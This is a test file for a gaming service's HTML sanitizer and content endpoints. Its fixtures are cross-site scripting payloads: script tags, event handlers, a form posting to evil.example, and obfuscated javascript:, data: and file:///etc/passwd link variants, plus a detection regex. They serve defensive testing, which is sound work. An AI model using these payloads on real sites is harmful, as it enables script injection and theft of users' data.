/*
 * Checks the information texts from the stored row to what a reader gets, both as an API answer
 * and as a web page. Most tests build a fresh app through `setup`, some then change the content
 * tables directly, and the assertions look at what comes out through the endpoints. The link tests
 * call the sanitizer alone with one address at a time. Plain text such as titles and questions is
 * expected escaped, while rich text is expected cleaned with its permitted tags intact.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { makeApp, type TestApp } from './helpers.ts';
import { POINT_SYSTEM_ROWS } from '../src/domain/scoring.ts';
import { escapeHtml, sanitizeRichText } from '../src/domain/content.ts';
import { seedReferenceData } from '../src/db/seed/profile.ts';
import {
  CONTENT_PAGES,
  type ContactContent,
  type ContentEntry,
  type FaqEntry,
} from '../src/shared/contract.ts';

let t: TestApp;
afterEach(() => t.app.close());

async function setup() {
  t = await makeApp();
  return t;
}

/**
 * `keys` is of unknown type so that the refusal cases can send a bare string or an empty list
 * through the same call.
 */
const content = <C>(keys: unknown) =>
  t.call<C>({ method: 'POST', url: '/api/getSettingsContent', payload: { keys } });

/**
 * Mixes markup that must go with parts that must stay: the https link to the rules and the
 * two-item list are looked for again after cleaning.
 */
const HOSTILE = `<p onclick="steal()" style="color:red">Read <a href="https://velmora.in/rules" onmouseover="x()">the rules</a>
  and <a href="javascript:alert(1)">this</a>.</p><script>alert('x')</script><img src="x" onerror="alert(1)">
  <form action="https://evil.example"><input name="pan"><button>Send</button></form><iframe src="https://evil.example"></iframe>
  <style>body{display:none}</style><svg><script>alert(2)</script></svg><ul><li>one</li><li>two</li></ul>`;

/**
 * The word `alert` is in the pattern as well as the tags, so script text left behind after its tag
 * was removed fails too. Handlers are matched as whitespace, `on`, a word and an equals sign,
 * whatever the event.
 */
function expectHarmless(html: string) {
  expect(html).not.toMatch(
    /<script|<style|<form|<input|<button|<iframe|<img|<svg|javascript:|\son\w+=|style=|alert/i,
  );
}

describe('getSettingsContent', () => {
  it.each(CONTENT_PAGES.map((p) => [p.key, p.title] as const))(
    'answers "%s" with real content',
    async (key, title) => {
      await setup();
      const res = await content<unknown>([key]);
      expect(res.body.status).toBe(200);
      if (key === 'contact_us') {
        // toEqual refuses extra fields in the answer, and `satisfies` makes the compiler refuse
        // this expectation if ContactContent gains a field that is not listed here.
        expect(res.body.content).toEqual({
          contact_email: 'support@velmora.in',
          contact_phone: expect.stringMatching(/^\+91 /) as unknown,
          contact_address: expect.stringContaining('Bengaluru') as unknown,
          company_name: 'Velmora Games Private Limited',
        } satisfies Record<keyof ContactContent, unknown>);
      } else if (key === 'faq') {
        const faq = res.body.content as FaqEntry[];
        expect(faq.length).toBeGreaterThanOrEqual(8);
        for (const f of faq)
          expect(f).toEqual({
            name: expect.stringMatching(/\?$/) as unknown,
            content: expect.stringMatching(/^<p>/) as unknown,
          });
      } else {
        // A text page comes as a list too, but with exactly one entry; contact details are a
        // single object and the questions a longer list.
        const [page, ...rest] = res.body.content as ContentEntry[];
        expect(rest).toEqual([]);
        expect(page).toMatchObject({ key, title });
        expect(page!.content.length).toBeGreaterThan(200);
      }
    },
  );

  it('lists every line of the scoring table on the points page', async () => {
    await setup();
    const [page] = (await content<ContentEntry[]>(['fps-cricket'])).body.content!;
    // The page holds HTML, so the event and the points have to be escaped before they can be found
    // in it; a row containing `&` would otherwise not match.
    for (const row of POINT_SYSTEM_ROWS)
      expect(page!.content).toContain(
        `<td>${escapeHtml(row.event)}</td><td>${escapeHtml(row.points)}</td>`,
      );
  });

  it('takes scripts, handlers, forms, styles and active content out of stored pages and answers', async () => {
    await setup();
    // The markup goes straight into the table, so the assertions below show what happens to it on
    // the way out.
    await t.app.db
      .updateTable('content_pages')
      .set({ body: HOSTILE })
      .where('key', '=', 'about_us')
      .execute();
    // The high sort_order puts this entry last, where `faq.at(-1)` picks it up.
    await t.app.db
      .insertInto('faq_entries')
      .values({ question: 'Is <b>this</b> safe?', answer: HOSTILE, sort_order: 99 })
      .execute();

    const [page] = (await content<ContentEntry[]>(['about_us'])).body.content!;
    expectHarmless(page!.content);
    // The mouse handler is gone, the address is kept, and a `rel` has been added.
    expect(page!.content).toContain(
      '<a href="https://velmora.in/rules" rel="noopener noreferrer">the rules</a>',
    );
    expect(page!.content).toContain('<ul><li>one</li><li>two</li></ul>');

    const faq = (await content<FaqEntry[]>(['faq'])).body.content!;
    expectHarmless(faq.at(-1)!.content);

    const web = await t.app.inject({ method: 'GET', url: '/pages/about-us' });
    // The page brings a style block of its own, which the pattern would reject. Only the first
    // block is cut out, so one that came from the stored text would still fail.
    expectHarmless(web.body.replace(/<style>[^<]*<\/style>/, ''));
    const faqPage = await t.app.inject({ method: 'GET', url: '/pages/faq' });
    // A question is plain text: its tags are shown as typed, not interpreted and not removed.
    expect(faqPage.body).toContain('Is &lt;b&gt;this&lt;/b&gt; safe?');
  });

  it('keeps an operator’s changes and adds nothing twice when the service starts again', async () => {
    await setup();
    await t.app.db
      .updateTable('content_pages')
      .set({ body: '<p>Changed by the operator.</p>' })
      .where('key', '=', 'about_us')
      .execute();
    const faqBefore = (await content<FaqEntry[]>(['faq'])).body.content!.length;
    // Runs the seeding a second time over filled tables, as a restart would. Neither the edited
    // page nor the number of questions may change.
    await seedReferenceData(t.app.db, t.clock.now());
    expect((await content<ContentEntry[]>(['about_us'])).body.content![0]!.content).toBe(
      '<p>Changed by the operator.</p>',
    );
    expect((await content<FaqEntry[]>(['faq'])).body.content!).toHaveLength(faqBefore);
  });

  // `keys` must be a list of exactly one known key. The body's own status is 201 for each refusal,
  // while the HTTP code tells 404 for an unknown key from 400 for a malformed list.
  it.each([
    [['pages'], 404, 'There is no information page "pages".'],
    [['pp', 'faq'], 400, 'The field "keys" must NOT have more than 1 items.'],
    [[], 400, 'The field "keys" must NOT have fewer than 1 items.'],
    ['pp', 400, 'The field "keys" must be array.'],
  ])('refuses keys %j', async (keys, code, message) => {
    await setup();
    const res = await content(keys);
    expect(res.code).toBe(code);
    expect(res.body).toMatchObject({ status: 201, message });
  });
});

describe('information web pages', () => {
  it.each(['privacy-policy', 'terms-and-conditions', 'refund-policy', 'contact-us'])(
    'serves /pages/%s as a page that runs nothing',
    async (slug) => {
      await setup();
      const res = await t.app.inject({ method: 'GET', url: `/pages/${slug}` });
      expect(res.statusCode).toBe(200);
      expect(res.headers['content-type']).toBe('text/html; charset=utf-8');
      // With `default-src 'none'` a browser loads and runs nothing that another directive does not
      // expressly permit, as `font-src` does for the fonts below.
      expect(res.headers['content-security-policy']).toContain("default-src 'none'");
      expect(res.headers['x-content-type-options']).toBe('nosniff');
      const title = CONTENT_PAGES.find((p) => p.slug === slug)!.title;
      expect(res.body).toContain(`<header>${escapeHtml(title)}</header>`);
    },
  );

  it('load the app’s font, which the service serves itself and the page may load', async () => {
    await setup();
    const res = await t.app.inject({ method: 'GET', url: '/pages/privacy-policy' });
    expect(res.headers['content-security-policy']).toContain("font-src 'self'");
    // Collects the font addresses from the page's own styles, so the requests below ask for
    // precisely what a browser would.
    const faces = [...res.body.matchAll(/url\((\/fonts\/[^)]+)\)/g)].map((m) => m[1]!);
    expect(faces).toHaveLength(3);
    for (const url of faces) {
      const font = await t.app.inject({ method: 'GET', url });
      expect(font.statusCode, url).toBe(200);
      // A WOFF2 file begins with the four bytes `wOF2`, so an error page served with code 200
      // would not pass.
      expect(font.rawPayload.subarray(0, 4).toString(), url).toBe('wOF2');
    }
    // Only the faces the pages name: the rest of the font package is not on offer.
    const other = await t.app.inject({
      method: 'GET',
      url: '/fonts/poppins-latin-100-normal.woff2',
    });
    expect(other.statusCode).toBe(404);
  });

  it('answers 404 for an unknown page', async () => {
    await setup();
    // The path decodes to `<script>`, and the 404 page repeats the name, so it has to appear
    // escaped.
    const res = await t.app.inject({
      method: 'GET',
      url: '/pages/%3Cscript%3E',
      headers: { accept: 'text/html' },
    });
    expect(res.statusCode).toBe(404);
    expect(res.body).toContain('&lt;script&gt;');
  });

  it('answers a web page, not a reply body, for a page whose text is missing', async () => {
    await setup();
    // The slug stays known while its row is gone, which is a different case from an unknown page.
    await t.app.db.deleteFrom('content_pages').where('key', '=', 'about_us').execute();
    const res = await t.app.inject({ method: 'GET', url: '/pages/about-us' });
    expect(res.statusCode).toBe(404);
    expect(res.headers['content-type']).toBe('text/html; charset=utf-8');
    expect(res.body).toContain('This page is not available yet.');
  });
});

describe('links in rich text', () => {
  // A browser decodes entities in an attribute, then skips leading control characters and spaces
  // and drops tabs and newlines inside the address. `java&#9;scr&#10;ipt:` therefore names the
  // same scheme as the plain spelling, and the sanitizer must judge the address in that reduced
  // form. The last two cases have no scheme at all, yet lead to another host.
  it.each([
    ['a line separator before the scheme', '&#x2028;javascript:alert(1)'],
    ['a raw line separator', '\u2028javascript:alert(1)'],
    ['a paragraph separator and a byte-order mark', '\u2029\ufeffjavascript:alert(1)'],
    ['a tab and a newline inside the scheme', 'java&#9;scr&#10;ipt:alert(1)'],
    ['control characters and spaces in front', '&#1;&#31; &#xa0;javascript:alert(1)'],
    ['a zero-width space inside', 'java\u200bscript:alert(1)'],
    ['entities for the scheme', '&#106;&#x61;vascript&colon;alert(1)'],
    ['mixed case', 'JaVaScRiPt:alert(1)'],
    ['a data address', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['vbscript', 'VBScript:msgbox(1)'],
    ['a file address', 'file:///etc/passwd'],
    ['another site without a scheme', '//evil.example/x'],
    ['another site behind a backslash', '/\\evil.example/x'],
  ])('drops a link with %s, keeping its text', (_case, href) => {
    // The whole output is compared: the link turns into a bare span, so neither the address nor
    // any attribute survives.
    const out = sanitizeRichText(`<p>Read <a href="${href}">the rules</a> now.</p>`);
    expect(out).toBe('<p>Read <span>the rules</span> now.</p>');
  });

  // A kept address comes back character for character: an upper-case scheme is not rewritten, and
  // `&amp;` is not escaped a second time.
  it.each([
    ['https://velmora.in/rules', 'https://velmora.in/rules'],
    ['HTTP://velmora.in/rules', 'HTTP://velmora.in/rules'],
    ['mailto:support@velmora.in', 'mailto:support@velmora.in'],
    ['tel:+918000000000', 'tel:+918000000000'],
    ['/pages/faq', '/pages/faq'],
    ['#fees', '#fees'],
    ['https://velmora.in/a?x=1&amp;y=2', 'https://velmora.in/a?x=1&amp;y=2'],
  ])('keeps the link %s', (href, kept) => {
    expect(sanitizeRichText(`<a href="${href}">x</a>`)).toBe(
      `<a href="${kept}" rel="noopener noreferrer">x</a>`,
    );
  });

  it('keeps bold text and lists beside a dropped link, also on the web page', async () => {
    await setup();
    const body =
      '<p><b>Bold</b> and <a href="&#x2028;javascript:alert(1)">hidden</a></p><ul><li>one</li></ul>';
    await t.app.db
      .updateTable('content_pages')
      .set({ body })
      .where('key', '=', 'about_us')
      .execute();
    const web = await t.app.inject({ method: 'GET', url: '/pages/about-us' });
    expect(web.body).toContain('<p><b>Bold</b> and <span>hidden</span></p><ul><li>one</li></ul>');
    // Searches the entire page, its frame included, so no link of any kind may be present.
    expect(web.body).not.toMatch(/href|javascript/i);
  });
});
